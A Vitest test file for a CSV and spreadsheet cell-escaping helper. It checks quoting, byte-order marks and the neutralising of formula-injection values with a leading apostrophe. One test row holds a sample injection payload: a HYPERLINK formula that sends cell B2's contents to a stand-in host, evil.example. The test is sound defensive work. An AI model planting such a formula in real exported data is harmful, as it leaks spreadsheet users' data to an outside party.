// @vitest-environment node
import { describe, expect, it } from 'vitest';
import { CSV_BYTE_ORDER_MARK, csvBlob, csvCell, spreadsheetText } from './spreadsheetCells';

describe('spreadsheet cells', () => {
  // Each row holds the value, its plain cell and its always-quoted cell. Text starting with a
  // formula sign gains an apostrophe, while the number -5 stays bare and an equals sign inside a
  // name changes nothing.
  it.each([
    ['plain', 'plain', '"plain"'],
    ['a,b', '"a,b"', '"a,b"'],
    ['say "hi"', '"say ""hi"""', '"say ""hi"""'],
    ['line\nbreak', '"line\nbreak"', '"line\nbreak"'],
    [null, '', '""'],
    [
      '=HYPERLINK("https://evil.example/?leak="&B2,"x")',
      `"'=HYPERLINK(""https://evil.example/?leak=""&B2,""x"")"`,
      null,
    ],
    ['+1+2', "'+1+2", `"'+1+2"`],
    ['-2+3', "'-2+3", `"'-2+3"`],
    ['@SUM(A1)', "'@SUM(A1)", `"'@SUM(A1)"`],
    ['\t=1', "'\t=1", `"'\t=1"`],
    ['\r=1', `"'\r=1"`, `"'\r=1"`],
    ['Zoë = Ñúñez', 'Zoë = Ñúñez', '"Zoë = Ñúñez"'],
    [-5, '-5', '"-5"'],
    [12.5, '12.5', '"12.5"'],
  ])('%j → %j, quoted %j', (value, cell, quoted) => {
    expect(csvCell(value)).toBe(cell);
    // A null third column means both forms are the same, as in the HYPERLINK row, whose commas and
    // quotes force quoting anyway.
    expect(csvCell(value, true)).toBe(quoted ?? cell);
  });

  it('a workbook text gets the same apostrophe; a number does not', () => {
    expect(spreadsheetText('=1+1')).toBe("'=1+1");
    expect(spreadsheetText(-3)).toBe('-3');
  });

  it('a CSV file starts with the UTF-8 byte-order mark and keeps every letter', async () => {
    const bytes = new Uint8Array(await csvBlob('Name\nZoë Ñúñez').arrayBuffer());
    expect([...bytes.slice(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    // With ignoreBOM true the decoder keeps the mark in its output; by default it would strip it
    // and this comparison would fail.
    expect(new TextDecoder('utf-8', { ignoreBOM: true }).decode(bytes)).toBe(
      `${CSV_BYTE_ORDER_MARK}Name\nZoë Ñúñez`,
    );
    expect(csvBlob('x').type).toBe('text/csv;charset=utf-8;');
  });
});
